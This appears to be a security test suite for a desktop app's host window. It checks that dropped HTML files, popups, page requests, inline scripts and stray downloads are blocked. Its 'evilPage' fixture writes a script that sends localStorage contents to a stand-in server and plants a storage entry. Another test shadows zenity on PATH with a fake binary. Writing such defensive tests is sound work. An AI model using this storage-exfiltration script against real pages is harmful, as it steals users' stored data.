// The real page in the host's window, tried as a page script or a dropped file would try it. A
// loopback server on 127.0.0.1 stands for the network: whatever a try does, it must see nothing.
import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { after, before, test } from 'node:test';
import { sendLog } from '../../app/host';
import { tempDir } from '../kit/fixtures';
import { openHostPage, type HostSession } from '../page/kit/host_session';

let server: http.Server;
let base = '';
/**
 * Shared by the tests in this file and never emptied, so a request that gets through in one test
 * also fails the later checks that expect an empty list.
 */
const hits: string[] = [];

before(async () => {
  server = http.createServer((req, res) => {
    hits.push(`${req.method} ${req.url}`);
    // Lets a cross-origin fetch read the reply. Without it a fetch would reject even after
    // reaching the server, and 'refused' in the policy test would prove less.
    res.setHeader('Access-Control-Allow-Origin', '*');
    res.end('seen');
  });
  // Port 0 lets the system choose a free port, so the address can be read only once listening has
  // begun.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
});
after(() => new Promise<void>((resolve) => server.close(() => resolve())));

/** A local page that, should it ever run, reads the app's storage and calls the loopback server. */
function evilPage(dir: string): string {
  // The value of base is written into the page text here, so this must run after the before hook
  // has set it. A run of the script would leave up to three traces: two requests in hits and a
  // planted library entry.
  const file = path.join(dir, 'run-me.html');
  fs.writeFileSync(
    file,
    `<!doctype html><script>
      fetch('${base}/fetch?' + encodeURIComponent(JSON.stringify(localStorage))).catch(() => {});
      new Image().src = '${base}/img';
      localStorage.setItem('qrvx-library-v2', '{"items":[{"path":"/planted"}]}');
    </script>`,
  );
  return file;
}

/**
 * A request that must not happen gives no event to await, so the tests allow a fixed time for it
 * to show up before they check.
 */
async function settle(s: HostSession, ms = 1500): Promise<void> {
  await new Promise((r) => setTimeout(r, ms));
  await s.frames();
}

/**
 * Asks the whole browser, not just the session's page, so a popup would add a second entry.
 * Comparing with a one-element list checks both the count and the address.
 */
async function pageUrls(s: HostSession): Promise<string[]> {
  const targets = s.page.browser().targets().filter((t) => t.type() === 'page');
  return targets.map((t) => t.url());
}

test('a .html file dropped anywhere on the window opens nothing and reaches nothing', { timeout: 90_000 }, async () => {
  const dir = tempDir('qrvx-drop-html-');
  const file = evilPage(dir);
  const s = await openHostPage();
  try {
    // Taken before the drops, so the later check holds whether the page has stored a library of
    // its own or none (null).
    const storedBefore = await s.page.evaluate(() => localStorage.getItem('qrvx-library-v2'));
    for (const selector of ['#app-sidebar-region', '#app-preview-rail-region', '#drop-zone', 'body']) {
      await s.dropFiles(selector, [{ path: file }]);
    }
    await settle(s);
    assert.deepEqual(hits, [], 'the loopback server saw no request');
    assert.deepEqual(await pageUrls(s), [s.window.entryUrl], 'no other window or page');
    assert.equal(s.page.url(), s.window.entryUrl);
    assert.equal(await s.page.evaluate(() => localStorage.getItem('qrvx-library-v2')), storedBefore, 'the stored library is untouched');
    await s.close();
  } finally {
    await s.window.close();
  }
});

test('a new window the page asks for is closed before its script runs', { timeout: 90_000 }, async () => {
  const dir = tempDir('qrvx-new-window-');
  const file = evilPage(dir);
  const s = await openHostPage();
  try {
    // This function runs inside the page and cannot see the test's variables, hence the address
    // passed as an argument.
    await s.page.evaluate((href) => {
      const a = document.createElement('a');
      a.href = href;
      a.target = '_blank';
      document.body.append(a);
      a.click();
      a.remove();
    }, `file://${file}`);
    await settle(s);
    assert.deepEqual(hits, []);
    assert.deepEqual(await pageUrls(s), [s.window.entryUrl]);
    await s.close();
  } finally {
    await s.window.close();
  }
});

test('the page policy blocks requests and inline scripts of the page', { timeout: 90_000 }, async () => {
  const s = await openHostPage({ allowConsoleErrors: [/Content Security Policy/] });
  try {
    const outcome = await s.page.evaluate(async (url) => {
      const fetched = await fetch(`${url}/fetch`).then(
        () => 'fetched',
        () => 'refused',
      );
      // The server answers with plain text, so onerror would fire for a delivered request too. The
      // empty hits list checked below is what shows that no image request arrived.
      const image = await new Promise<string>((resolve) => {
        const img = new Image();
        img.onload = () => resolve('loaded');
        img.onerror = () => resolve('refused');
        img.src = `${url}/img`;
      });
      // An inserted inline script would run during append, so the flag can be read right after it.
      // The comparison with true turns an unset flag into false.
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true;';
      document.body.append(script);
      return { fetched, image, inline: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true };
    }, base);
    assert.deepEqual(outcome, { fetched: 'refused', image: 'refused', inline: false });
    await settle(s, 300);
    assert.deepEqual(hits, []);
    await s.close();
  } finally {
    await s.window.close();
  }
});

test('the window saves the log export and refuses every other download', { timeout: 90_000 }, async () => {
  const s = await openHostPage();
  try {
    await s.page.evaluate(() => {
      const a = document.createElement('a');
      a.href = URL.createObjectURL(new Blob(['#!/bin/sh\necho planted\n'], { type: 'text/plain' }));
      a.download = 'run-me.sh';
      document.body.append(a);
      a.click();
      a.remove();
    });
    await settle(s);
    // The folder may not exist when nothing has been saved; that counts as empty.
    assert.deepEqual(fs.existsSync(s.downloadsDir) ? fs.readdirSync(s.downloadsDir) : [], [], 'nothing saved');

    await s.click('[data-tab="logs"]');
    // The log is empty at first; one log push fills it.
    sendLog('[ENGINE] exported line\n');
    // The export is clicked once the line is on show, since the saved text is compared with it.
    await s.waitForText('#log-tab-text', /exported line/);
    await s.click('#log-tab-export-btn');
    let saved: string[] = [];
    // Polls up to 100 times, 50 ms apart, so about five seconds, and stops at the first file name.
    for (let i = 0; i < 100 && !saved.length; i++) {
      saved = fs.existsSync(s.downloadsDir) ? fs.readdirSync(s.downloadsDir) : [];
      if (!saved.length) await new Promise((r) => setTimeout(r, 50));
    }
    assert.equal(saved.length, 1);
    assert.match(saved[0], /^qvox-log-.*\.txt$/);
    // The pushed line ended in a line break; the saved file has none.
    assert.equal(fs.readFileSync(path.join(s.downloadsDir, saved[0]), 'utf8'), '[ENGINE] exported line');
    await s.close();
  } finally {
    await s.window.close();
  }
});

// The real dialog needs a display and a person; a stand-in zenity prints what zenity prints when the
// user picks one file inside a folder whose name ends in a line break.
test('selectFiles through the bridge gives exactly the picked file', { timeout: 90_000 }, async () => {
  const root = fs.realpathSync(tempDir('qrvx-bridge-picker-'));
  fs.writeFileSync(path.join(root, 'decoy'), 'planted');
  fs.writeFileSync(path.join(root, 'secret.txt'), 'not picked');
  // With root /tmp/x this gives "/tmp/x/decoy\n/tmp/x/secret.txt". Splitting the output at line
  // breaks would yield /tmp/x/decoy and /tmp/x/secret.txt, both of which exist from the writes
  // above, so a check for existing files would not expose the mistake.
  const picked = path.join(root, 'decoy\n', root.slice(1), 'secret.txt');
  fs.mkdirSync(path.dirname(picked), { recursive: true });
  fs.writeFileSync(picked, 'picked');
  const bin = path.join(root, 'bin');
  fs.mkdirSync(bin);
  // The path travels in an environment variable, so its line break needs no quoting in the script.
  // The mode makes the file executable.
  fs.writeFileSync(path.join(bin, 'zenity'), `#!/bin/sh\nprintf '%s\\n' "$QRVX_TEST_PICKED"\n`, { mode: 0o755 });
  const saved = { PATH: process.env.PATH, QRVX_TEST_PICKED: process.env.QRVX_TEST_PICKED };
  // Placed first, so a lookup of zenity by name finds this script before an installed one.
  process.env.PATH = `${bin}:${process.env.PATH}`;
  process.env.QRVX_TEST_PICKED = picked;
  const s = await openHostPage();
  try {
    const chosen = await s.page.evaluate(() => (window as unknown as { desktopBridge: { selectFiles(): Promise<string[]> } }).desktopBridge.selectFiles());
    assert.deepEqual(chosen, [picked]);
    await s.close();
  } finally {
    process.env.PATH = saved.PATH;
    // Assigning undefined to an environment variable would store the text "undefined", so a
    // variable that was unset before is deleted instead.
    if (saved.QRVX_TEST_PICKED === undefined) delete process.env.QRVX_TEST_PICKED;
    else process.env.QRVX_TEST_PICKED = saved.QRVX_TEST_PICKED;
    await s.window.close();
  }
});
